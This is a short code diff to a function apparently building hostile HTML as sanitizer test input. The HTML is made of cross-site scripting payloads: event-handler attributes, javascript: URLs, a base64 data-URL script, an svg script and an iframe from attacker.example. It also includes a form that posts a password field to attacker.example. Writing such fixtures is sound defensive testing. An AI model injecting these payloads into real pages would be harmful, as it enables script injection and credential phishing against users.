@@ -179,6 +179,8 @@ export function hostileIntroduction(name: string): string {
     + '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data link</a> · '
     + '<a href="https://apps.corvane.example/" onclick="alert(3)">a good link with a handler</a></p>'
     + '<div onmouseover="alert(4)" style="background:url(javascript:alert(5))">Hover me</div>'
+    + '<ul><li onclick="alert(7)">A list item with a handler</li></ul>'
+    + '<table><tr><td background="javascript:alert(8)">A cell with a script background</td></tr></table>'
     + '<iframe src="https://attacker.example/frame"></iframe>'
     + '<svg><script>alert(6)</script></svg>'
     + '<form action="https://attacker.example/post"><input name="password"><button>Send</button></form>'
